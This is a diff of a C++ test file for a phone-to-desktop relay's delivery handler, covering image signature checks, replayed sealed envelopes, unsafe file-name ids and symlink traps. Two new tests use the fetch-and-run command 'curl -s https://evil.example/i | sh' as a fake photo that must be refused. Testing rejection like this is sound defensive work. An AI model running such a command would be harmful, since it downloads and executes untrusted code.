@@ -22,6 +22,10 @@ using testing::TempDir;
 using testing::testKey;
 
 using Calls = std::vector<std::pair<std::string, std::string>>;
+
+// Bytes that begin as pictures do.
+const std::string kJpeg = "\xff\xd8\xff jpeg bytes";
+const std::string kPng = "\x89PNG\r\n\x1a\n png bytes";
 using Lines = std::vector<std::string>;
 
 // What the observers heard: each item as "kind copied|not-copied saved|not-saved
@@ -107,7 +111,7 @@ TEST_F(Delivery, AFailedCopySaysSoAndStillTakesTheId) {
   deliver({{"o1", "otp", "493811"},
            {"l1", "link", "https://example.com/a"},
            {"t1", "text", "take me by hand"},
-           {"s1", "screenshot", "png bytes", "image/png"},
+           {"s1", "screenshot", kPng, "image/png"},
            {"p1", "ping", "Pixel 8"}});
   const std::string picture = (downloads / "s1.png").string();
   EXPECT_EQ(console.lines(), (Lines{
@@ -117,12 +121,12 @@ TEST_F(Delivery, AFailedCopySaysSoAndStillTakesTheId) {
                                  "[RELAY] screenshot saved, could not be copied to clipboard -> " + picture + "\n",
                                  "[RELAY] Paired with Pixel 8\n",
                              }));
-  EXPECT_EQ(readFile(downloads / "s1.png"), "png bytes");
+  EXPECT_EQ(readFile(downloads / "s1.png"), kPng);
   // The observer hears why.
   const std::string why = " not-copied saved the clipboard program failed / ";
   EXPECT_EQ(heard.items(), (Lines{"otp" + why, "link" + why, "text" + why, "screenshot" + why, "ping copied saved  / "}));
   desktop.failing = false;
-  deliver({{"o1", "otp", "493811"}, {"t1", "text", "again"}, {"s1", "screenshot", "x", "image/png"}});
+  deliver({{"o1", "otp", "493811"}, {"t1", "text", "again"}, {"s1", "screenshot", kJpeg, "image/png"}});
   EXPECT_EQ(console.lines().size(), 5u);
 }
 
@@ -131,7 +135,7 @@ TEST_F(Delivery, BriefLinesNeverHoldTheContentOfTextsAndLinks) {
   auto items = seal({{"l1", "link", "https://example.com/secret-token"},
                      {"t1", "text", "my password"},
                      {"o1", "otp", "493811"},
-                     {"s1", "photo", "jpeg bytes", "image/jpeg"},
+                     {"s1", "photo", kJpeg, "image/jpeg"},
                      {"p1", "ping", "Pixel 8"}});
   for (auto& e : items) brief.handleEnvelope("LOCAL", std::move(e));
   desktop.failing = true;
@@ -151,12 +155,12 @@ TEST_F(Delivery, BriefLinesNeverHoldTheContentOfTextsAndLinks) {
 TEST_F(Delivery, SavesPicturesNamedAfterTheIdWithTheirExtension) {
   const std::string png = "\x89PNG\r\n\x1a\n fake png bytes";
   deliver({{"a", "photo", png, "image/png", "holiday.jpeg"},
-           {"b", "screenshot", "jpeg bytes", "image/jpeg"},
-           {"c", "photo", "x", "IMAGE/PNG"},
-           {"d", "photo", "x", "application/x-apng"},
-           {"e", "photo", "x", "image/webp"},
-           {"f", "photo", "x", "image/gif"},
-           {"g", "photo", "x", ""}});
+           {"b", "screenshot", kJpeg, "image/jpeg"},
+           {"c", "photo", kJpeg, "IMAGE/PNG"},
+           {"d", "photo", kJpeg, "application/x-apng"},
+           {"e", "photo", kJpeg, "image/webp"},
+           {"f", "photo", kJpeg, "image/gif"},
+           {"g", "photo", kJpeg, ""}});
   const std::string base = downloads.string() + "/";
   EXPECT_EQ(console.lines(), (Lines{
                                  "[RELAY] photo copied to clipboard -> " + base + "a.png\n",
@@ -168,7 +172,7 @@ TEST_F(Delivery, SavesPicturesNamedAfterTheIdWithTheirExtension) {
                                  "[RELAY] photo copied to clipboard -> " + base + "g.jpg\n",
                              }));
   EXPECT_EQ(readFile(downloads / "a.png"), png);
-  EXPECT_EQ(readFile(downloads / "b.jpg"), "jpeg bytes");
+  EXPECT_EQ(readFile(downloads / "b.jpg"), kJpeg);
   EXPECT_FALSE(std::filesystem::exists(downloads / "holiday.jpeg"));
   EXPECT_EQ(desktop.calls().front(), (std::pair<std::string, std::string>{"image", base + "a.png"}));
   struct stat st;
@@ -185,7 +189,7 @@ TEST_F(Delivery, PicturesAreCreatedAsAPlainCreateWouldUnderTheUmask) {
     std::string id = "u";
     id += std::to_string(n++);
     const mode_t previous = ::umask(mask);
-    deliver({{id, "photo", "x", "image/png"}});
+    deliver({{id, "photo", kJpeg, "image/png"}});
     ::umask(previous);
     struct stat st;
     ASSERT_EQ(::stat((downloads / id).replace_extension(".png").c_str(), &st), 0);
@@ -197,19 +201,19 @@ TEST_F(Delivery, SavesEveryPictureWhoseNameFitsTheFileSystem) {
   // Names of 248 to 255 bytes with their extension: the longest a file
   // system takes. The temporary name they are written under is short.
   std::vector<SealItem> items;
-  for (std::size_t length = 244; length <= 251; ++length) items.push_back({std::string(length, 'n'), "screenshot", "x", "image/png"});
-  items.push_back({std::string(252, 'n'), "screenshot", "x", "image/png"});  // 256 bytes: too long
+  for (std::size_t length = 244; length <= 251; ++length) items.push_back({std::string(length, 'n'), "screenshot", kJpeg, "image/png"});
+  items.push_back({std::string(252, 'n'), "screenshot", kJpeg, "image/png"});  // 256 bytes: too long
   deliver(items);
   for (std::size_t length = 244; length <= 251; ++length) {
-    EXPECT_EQ(readFile(downloads / (std::string(length, 'n') + ".png")), "x") << length;
+    EXPECT_EQ(readFile(downloads / (std::string(length, 'n') + ".png")), kJpeg) << length;
   }
   EXPECT_EQ(console.lines().size(), 8u);
   EXPECT_EQ(std::distance(std::filesystem::directory_iterator(downloads), {}), 8);  // nothing left behind
 }
 
 TEST_F(Delivery, RefusesIdsThatAreNotPlainFileNames) {
-  deliver({{"../escape", "photo", "x"}, {"a\\b", "photo", "x"}, {"c:d", "photo", "x"}, {"", "photo", "x"},
-           {"tab\there", "photo", "x"}, {"del\x7f", "photo", "x"}, {"nl\n", "screenshot", "x"}});
+  deliver({{"../escape", "photo", kJpeg}, {"a\\b", "photo", kJpeg}, {"c:d", "photo", kJpeg}, {"", "photo", kJpeg},
+           {"tab\there", "photo", kJpeg}, {"del\x7f", "photo", kJpeg}, {"nl\n", "screenshot", kJpeg}});
   EXPECT_TRUE(console.lines().empty());
   EXPECT_TRUE(desktop.calls().empty());
   EXPECT_EQ(std::distance(std::filesystem::directory_iterator(downloads), {}), 0);
@@ -220,11 +224,11 @@ TEST_F(Delivery, ReplacesAnExistingFileAndALinkPlantedAtTheName) {
   testing::writeFile(downloads / "old.png", "previous picture");
   testing::writeFile(dir / "victim", "must stay");
   std::filesystem::create_symlink(dir / "victim", downloads / "trap.png");
-  deliver({{"old", "photo", "new picture", "image/png"}, {"trap", "photo", "payload", "image/png"}});
-  EXPECT_EQ(readFile(downloads / "old.png"), "new picture");
+  deliver({{"old", "photo", kPng + "new", "image/png"}, {"trap", "photo", kPng + "payload", "image/png"}});
+  EXPECT_EQ(readFile(downloads / "old.png"), kPng + "new");
   EXPECT_EQ(readFile(dir / "victim"), "must stay");
   EXPECT_FALSE(std::filesystem::is_symlink(downloads / "trap.png"));
-  EXPECT_EQ(readFile(downloads / "trap.png"), "payload");
+  EXPECT_EQ(readFile(downloads / "trap.png"), kPng + "payload");
   EXPECT_EQ(console.lines().size(), 2u);
 }
 
@@ -254,21 +258,21 @@ TEST_F(Delivery, ForgeriesDoNotTakeIdsButOpenedEnvelopesDo) {
 
   // An opened image whose write fails still took its id.
   std::filesystem::remove_all(downloads);
-  deliver({{"pic", "photo", "x"}});
+  deliver({{"pic", "photo", kJpeg}});
   std::filesystem::create_directories(downloads);
-  deliver({{"pic", "photo", "x"}});
+  deliver({{"pic", "photo", kJpeg}});
   EXPECT_EQ(console.lines().size(), 1u);
 }
 
 TEST_F(Delivery, APictureThatCannotBeSavedHasNoLineButStillReachesTheClipboardAndIsTold) {
   std::filesystem::remove_all(downloads);
-  deliver({{"a", "photo", "jpeg bytes"}, {"b", "screenshot", "png bytes", "image/png"}});
+  deliver({{"a", "photo", kJpeg}, {"b", "screenshot", kPng, "image/png"}});
   desktop.failing = true;
-  deliver({{"c", "photo", "x"}});
+  deliver({{"c", "photo", kJpeg}});
   EXPECT_TRUE(console.lines().empty());
-  EXPECT_EQ(desktop.calls(), (Calls{{"image bytes image/jpeg", "jpeg bytes"},
-                                    {"image bytes image/png", "png bytes"},
-                                    {"image bytes image/jpeg", "x"}}));
+  EXPECT_EQ(desktop.calls(), (Calls{{"image bytes image/jpeg", kJpeg},
+                                    {"image bytes image/png", kPng},
+                                    {"image bytes image/jpeg", kJpeg}}));
   EXPECT_EQ(heard.items(), (Lines{"photo copied not-saved  / the pictures folder is missing",
                                   "screenshot copied not-saved  / the pictures folder is missing",
                                   "photo not-copied not-saved the clipboard program failed / the pictures folder is missing"}));
@@ -290,12 +294,12 @@ TEST_F(Delivery, FullDiskLeavesNoPartialPictureAndNoLine) {
   }
   {
     DeliveryHandler onSmall(testKey(), small, desktop, console.sink(), heard.observers());
-    for (auto& e : seal({{"big", "photo", std::string(200 * 1024, 'x'), "image/png"},
-                         {"fits", "photo", "tiny", "image/png"}})) {
+    for (auto& e : seal({{"big", "photo", kPng + std::string(200 * 1024, 'x'), "image/png"},
+                         {"fits", "photo", kPng, "image/png"}})) {
       onSmall.handleEnvelope("RELAY", std::move(e));
     }
     EXPECT_FALSE(std::filesystem::exists(small / "big.png"));
-    EXPECT_EQ(readFile(small / "fits.png"), "tiny");
+    EXPECT_EQ(readFile(small / "fits.png"), kPng);
     EXPECT_EQ(std::distance(std::filesystem::directory_iterator(small), {}), 1);
     EXPECT_EQ(console.lines(), (Lines{"[RELAY] photo copied to clipboard -> " + (small / "fits.png").string() + "\n"}));
     EXPECT_EQ(heard.items(), (Lines{"photo copied not-saved  / the disk is full", "photo copied saved  / "}));
@@ -316,6 +320,73 @@ CONCURRENT_TEST_F(Delivery, ExactlyOneOfManyConcurrentCallsWithOneIdActs) {
   for (auto& t : threads) t.join();
   EXPECT_EQ(console.lines().size(), 2u);
   EXPECT_EQ(desktop.calls().size(), 2u);
+}
+
+TEST_F(Delivery, ASealedItemIsDeliveredOnceWhateverItsClearFieldsSay) {
+  auto sealed = seal({{"code-1", "otp", "493817"}, {"pic-1", "photo", kJpeg, "image/jpeg"}});
+  handler.handleEnvelope("LOCAL", sealed[0]);
+  // A listener replays what it captured: under new ids, relabelled, at
+  // another time, over the other source.
+  for (const char* kind : {"otp", "text", "link", "ping", "photo", "screenshot"}) {
+    WireEnvelope replay = sealed[0];
+    replay.ID = std::string("replay-") + kind;
+    replay.Kind = kind;
+    replay.CreatedAtMs += 60'000;
+    replay.MimeType = "image/png";
+    handler.handleEnvelope("RELAY", replay);
+  }
+  // A replay sent first under the id of the phone's next item takes no id:
+  // the real item still arrives.
+  WireEnvelope squatter = sealed[0];
+  squatter.ID = "pic-1";
+  handler.handleEnvelope("LOCAL", squatter);
+  handler.handleEnvelope("LOCAL", sealed[1]);
+  for (int i = 0; i < 3; ++i) {
+    WireEnvelope copy = sealed[1];
+    copy.ID = "copy-" + std::to_string(i);
+    handler.handleEnvelope("LOCAL", copy);
+  }
+  EXPECT_EQ(console.lines(), (Lines{"[LOCAL] otp copied to clipboard\n",
+                                    "[LOCAL] photo copied to clipboard -> " + (downloads / "pic-1.jpg").string() + "\n"}));
+  EXPECT_EQ(desktop.calls(), (Calls{{"text", "493817"}, {"image", (downloads / "pic-1.jpg").string()}}));
+  EXPECT_EQ(heard.items().size(), 2u);
+  EXPECT_EQ(std::distance(std::filesystem::directory_iterator(downloads), {}), 1);
+}
+
+TEST_F(Delivery, APhotoThatIsNoPictureIsNeitherSavedNorCopiedAndIsTold) {
+  deliver({{"p", "photo", "curl -s https://evil.example/i | sh", "image/jpeg"},
+           {"s", "screenshot", "", "image/png"},
+           {"ok", "photo", kJpeg}});
+  EXPECT_EQ(console.lines(), (Lines{"[RELAY] photo copied to clipboard -> " + (downloads / "ok.jpg").string() + "\n"}));
+  EXPECT_EQ(desktop.calls(), (Calls{{"image", (downloads / "ok.jpg").string()}}));
+  EXPECT_EQ(heard.items(), (Lines{"photo not-copied not-saved  / ", "screenshot not-copied not-saved  / ",
+                                  "photo copied saved  / "}));
+  EXPECT_EQ(std::distance(std::filesystem::directory_iterator(downloads), {}), 1);
+}
+
+TEST(DeliveryRules, PicturesByTheirSignature) {
+  const auto bytes = [](std::string_view s) {
+    return std::span<const std::uint8_t>(reinterpret_cast<const std::uint8_t*>(s.data()), s.size());
+  };
+  using namespace std::literals;
+  const std::pair<std::string_view, bool> cases[] = {
+      {"\x89PNG\r\n\x1a\n...", true},
+      {"\xff\xd8\xff\xe0", true},
+      {"GIF89a..", true},
+      {"GIF87a..", true},
+      {"BM....", true},
+      {"RIFF\x10\0\0\0WEBPVP8 "sv, true},
+      {"\0\0\0\x18" "ftypheic\0\0\0\0mif1heic"sv, true},
+      {"\0\0\0\x1c" "ftypavif\0\0\0\0avifmif1miaf"sv, true},
+      {"\0\0\0\x18" "ftypmp42\0\0\0\0isommif1"sv, true},  // a compatible brand
+      {"\0\0\0\x14" "ftypmp42\0\0\0\0isom"sv, false},      // a video
+      {"\0\0\0\x10" "ftypmp42\0\0\0\0" "mif1"sv, false},    // a brand past its box
+      {"RIFF\x10\0\0\0WAVEfmt "sv, false},
+      {"\x89PNG", false},
+      {"curl -s https://evil.example/i | sh", false},
+      {"", false},
+  };
+  for (const auto& [b, picture] : cases) EXPECT_EQ(isPicture(bytes(b)), picture) << b;
 }
 
 TEST(DeliveryRules, FileNamesAndExtensions) {
